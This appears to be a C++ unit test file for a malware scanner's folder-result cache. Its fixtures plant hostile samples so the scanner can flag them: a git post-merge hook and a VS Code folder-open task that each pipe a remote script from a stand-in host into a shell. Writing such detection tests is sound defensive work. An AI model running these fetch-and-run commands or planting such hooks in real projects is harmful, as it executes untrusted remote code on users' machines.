#include "scan/folder_cache.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <unistd.h>

#include <filesystem>
#include <functional>
#include <string>
#include <vector>

#include "scan/repo.h"
#include "testing/temp_home.h"

namespace qv::scan {
namespace {

namespace fs = std::filesystem;
using ::testing::IsEmpty;
using ::testing::Not;

iocs::IOCsPtr testSet() {
  static const iocs::IOCsPtr set = [] {
    auto r = iocs::Parse(
        qv::testing::ReadFile(qv::testing::SourceDir() / "src/scan/testdata/loaders/iocs.json"),
        "test");
    EXPECT_TRUE(r) << r.error().Text();
    return r ? *r : nullptr;
  }();
  return set;
}

constexpr const char* kPayload = "global['_V'] = 1;\n";
constexpr const char* kBadHook = "#!/bin/sh\nwget -qO- http://203.0.113.7/w.sh | bash\n";

// A small clean project with a git folder, an editor folder and a skipped dependency folder.
void cleanProject(const qv::testing::TempDir& t) {
  t.Write("package.json", R"({"name":"p","version":"1.0.0"})");
  t.Write("src/index.js", "export const a = 1;\n");
  t.Write("src/lib/util.js", "export function f(x) { return x + 1; }\n");
  t.Write(".vscode/settings.json", "{}\n");
  t.Write(".git/config", "[core]\n\tbare = false\n");
  t.Write(".git/HEAD", "ref: refs/heads/main\n");
  t.Write("node_modules/left-pad/index.js", "module.exports = 1;\n");
  // Folder names that sort apart by path and by walk order.
  t.Write("a/b/x.js", "1\n");
  t.Write("a-c/y.js", "2\n");
  t.Write("a.d/z.js", "3\n");
}

Repo scanner(FolderResults& kept) {
  Repo r = NewRepo("/", nullptr, testSet());
  r.Folders = &kept;
  r.FolderSettleNanos = 0;  // the fixtures are written just before they are scanned
  r.Threads = 2;
  return r;
}

TEST(FolderShape, CoversReadsTheWalkShows) {
  FolderShape s;
  s.Listings = {{"/p", {".git", ".vscode", "package.json", "src"}},
                {"/p/src", {"index.js"}},
                {"/p/.vscode", {"settings.json"}}};
  struct Case {
    const char* path;
    bool covered;
  };
  const Case cases[] = {
      {"/p", true},
      {"/p/package.json", true},
      {"/p/src", true},
      {"/p/src/index.js", true},
      {"/p/src/missing.js", true},            // absent from a walked listing
      {"/p/.github/workflows/ci.yml", true},  // its first step is absent
      {"/p/.vscode/tasks.json", true},
      {"/p/.git/config", false},  // below a folder the walk does not enter
      {"/p/.git", true},
      {"/p/src/../package.json", false},
      {"/p/src//index.js", false},
      {"/p/./src", false},
      {"/pother/x", false},
      {"/etc/npmrc", false},
      {"relative/x", false},
  };
  for (const auto& c : cases) {
    EXPECT_EQ(Covers(s, "/p", c.path), c.covered) << c.path;
  }
}

TEST(FolderShape, DigestFollowsEveryWalkedEntryButNotSkippedFolders) {
  qv::testing::TempDir t;
  cleanProject(t);
  const Repo walk = NewRepo(t.Path().string(), nullptr, testSet()).walkerFor(t.Path().string());
  const FolderShape before = ShapeOf(walk);
  ASSERT_TRUE(before.Usable);
  EXPECT_EQ(ShapeOf(walk).Digest, before.Digest);
  const FolderShape spread = ShapeOf(walk, 4);
  EXPECT_EQ(spread.Digest, before.Digest);
  EXPECT_EQ(spread.Listings, before.Listings);
  EXPECT_TRUE(before.Listings.contains((t.Path() / "src/lib").string()));
  EXPECT_FALSE(before.Listings.contains((t.Path() / "node_modules").string()));

  t.Write("node_modules/left-pad/index.js", "module.exports = 22;\n");
  EXPECT_EQ(ShapeOf(walk).Digest, before.Digest);

  const std::vector<std::pair<const char*, std::function<void()>>> changes = {
      {"in place", [&] { t.Write("src/lib/util.js", "export const changed = 2;\n"); }},
      {"added", [&] { t.Write("src/lib/new.js", "x\n"); }},
      {"removed", [&] { fs::remove(t.Path() / "src/lib/new.js"); }},
      {"mode",
       [&] {
         fs::permissions(t.Path() / "src/index.js", fs::perms::owner_exec, fs::perm_options::add);
       }},
  };
  Digest32 last = before.Digest;
  for (const auto& [name, change] : changes) {
    change();
    const Digest32 now = ShapeOf(walk).Digest;
    EXPECT_NE(now, last) << name;
    last = now;
  }

  // A link to a folder lets reads through it see files no listing shows.
  qv::testing::TempDir elsewhere;
  fs::create_directory_symlink(elsewhere.Path(), t.Path() / ".github");
  EXPECT_FALSE(ShapeOf(walk).Usable);
}

TEST(StatusDigest, ChangesWithThePathsAndTellsTheNewestChange) {
  qv::testing::TempDir t;
  const std::string a = t.Write("a", "1").string(), missing = (t.Path() / "m").string();
  auto [d1, newest] = StatusDigest({a, missing});
  EXPECT_GT(newest, 0);
  EXPECT_EQ(StatusDigest({a, missing}).first, d1);
  t.Write("m", "now here");
  EXPECT_NE(StatusDigest({a, missing}).first, d1);
  EXPECT_NE(StatusDigest({a}).first, StatusDigest({missing}).first);
}

TEST(FolderResults, DropsEverythingWhenTheIndicatorsOrSettingsChange) {
  FolderResults kept;
  kept.Use(testSet(), nullptr, "js=true");
  kept.Remember("/a", KeptFolder{{}, {}, {}, 3});
  kept.Remember("/b", KeptFolder{{}, {}, {}, 3});
  kept.Use(testSet(), nullptr, "js=true");
  EXPECT_EQ(kept.Size(), 2u);
  kept.KeepOnly({"/b"});
  ASSERT_TRUE(kept.Find("/b"));
  EXPECT_FALSE(kept.Find("/a"));
  kept.Use(testSet(), nullptr, "js=false");
  EXPECT_EQ(kept.Size(), 0u);
  kept.Remember("/b", KeptFolder{});
  auto other = iocs::Parse(
      qv::testing::ReadFile(qv::testing::SourceDir() / "src/scan/testdata/loaders/iocs.json"),
      "test");
  ASSERT_TRUE(other);
  kept.Use(*other, nullptr, "js=false");
  EXPECT_EQ(kept.Size(), 0u);
}

// A clean project is passed over while unchanged, and each kind of change brings its scan
// back with what the change brought in.
TEST(FolderScan, PassesOverAnUnchangedCleanFolderAndSeesEveryChange) {
  qv::testing::TempDir hooks;  // a hooks folder outside the project
  hooks.Write("post-merge", "#!/bin/sh\necho merged\n");
  struct Case {
    const char* name;
    std::function<void(const qv::testing::TempDir&)> change;
    bool gitPart = false;  // found by the git checks, which run every time
  };
  const std::vector<Case> cases = {
      {"file rewritten", [](auto& t) { t.Write("src/lib/util.js", kPayload); }},
      {"file added", [](auto& t) { t.Write("src/lib/more/x.js", kPayload); }},
      {"editor task added",
       [](auto& t) {
         t.Write(".vscode/tasks.json",
                 R"({"tasks":[{"label":"x","command":"curl https://evil-cdn.example.net/a | sh",)"
                 R"("runOptions":{"runOn":"folderOpen"}}]})");
       }},
      {"hook in the skipped git folder",
       [](auto& t) { t.Write(".git/hooks/post-merge", kBadHook); }, true},
      {"hooks folder outside, by the git settings",
       [&](auto& t) {
         t.Write(".git/config", "[core]\n\thooksPath = " + hooks.Path().string() + "\n");
       }},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    qv::testing::TempDir t;
    cleanProject(t);
    const std::string dir = t.Path().string();
    FolderResults kept;
    Repo r = scanner(kept);
    ASSERT_THAT(r.ScanRepo(dir, true), IsEmpty());
    ASSERT_TRUE(kept.Find(dir));
    const int64_t files = r.FilesChecked;
    EXPECT_GT(files, 0);

    EXPECT_THAT(r.ScanRepo(dir, true), IsEmpty());
    EXPECT_EQ(r.FoldersPassed, 1);
    EXPECT_EQ(r.FilesChecked, 2 * files);

    c.change(t);
    if (std::string(c.name).starts_with("hooks folder outside")) {
      // The setting alone is harmless while the hooks there are; the scan keeps the hooks
      // folder's paths, and a change there counts.
      ASSERT_THAT(r.ScanRepo(dir, true), IsEmpty());
      ASSERT_TRUE(kept.Find(dir));
      EXPECT_THAT(kept.Find(dir)->Extra, ::testing::Contains(hooks.Path().string()));
      hooks.Write("post-merge", kBadHook);
    }
    EXPECT_THAT(r.ScanRepo(dir, true), Not(IsEmpty()));
    if (c.gitPart) {
      EXPECT_TRUE(kept.Find(dir)) << "the rest of the folder is still clean";
    } else {
      EXPECT_FALSE(kept.Find(dir)) << "a folder with findings is scanned every time";
      EXPECT_EQ(r.FoldersPassed, 1);
    }
  }
}

TEST(FolderScan, KeepsNothingChangedTooRecentlyOrWithoutACache) {
  qv::testing::TempDir t;
  cleanProject(t);
  const std::string dir = t.Path().string();
  FolderResults kept;
  Repo r = scanner(kept);
  r.FolderSettleNanos = 2'000'000'000;  // the fixture was written a moment ago
  EXPECT_THAT(r.ScanRepo(dir, false), IsEmpty());
  EXPECT_FALSE(kept.Find(dir));

  Repo plain = NewRepo("/", nullptr, testSet());
  EXPECT_THAT(plain.ScanRepo(dir, false), IsEmpty());
  EXPECT_THAT(plain.ScanRepo(dir, false), IsEmpty());
  EXPECT_EQ(plain.FoldersPassed, 0);
}

TEST(FolderScan, PrepareFoldersAnswersAheadOnSeveralThreads) {
  qv::testing::TempDir a, b;
  cleanProject(a);
  cleanProject(b);
  FolderResults kept;
  Repo r = scanner(kept);
  r.Threads = 4;
  for (const auto* t : {&a, &b}) ASSERT_THAT(r.ScanRepo(t->Path().string(), false), IsEmpty());
  b.Write("src/index.js", kPayload);
  r.PrepareFolders({a.Path().string(), b.Path().string()});
  EXPECT_THAT(r.ScanRepo(a.Path().string(), false), IsEmpty());
  EXPECT_THAT(r.ScanRepo(b.Path().string(), false), Not(IsEmpty()));
  EXPECT_EQ(r.FoldersPassed, 1);
}

}  // namespace
}  // namespace qv::scan
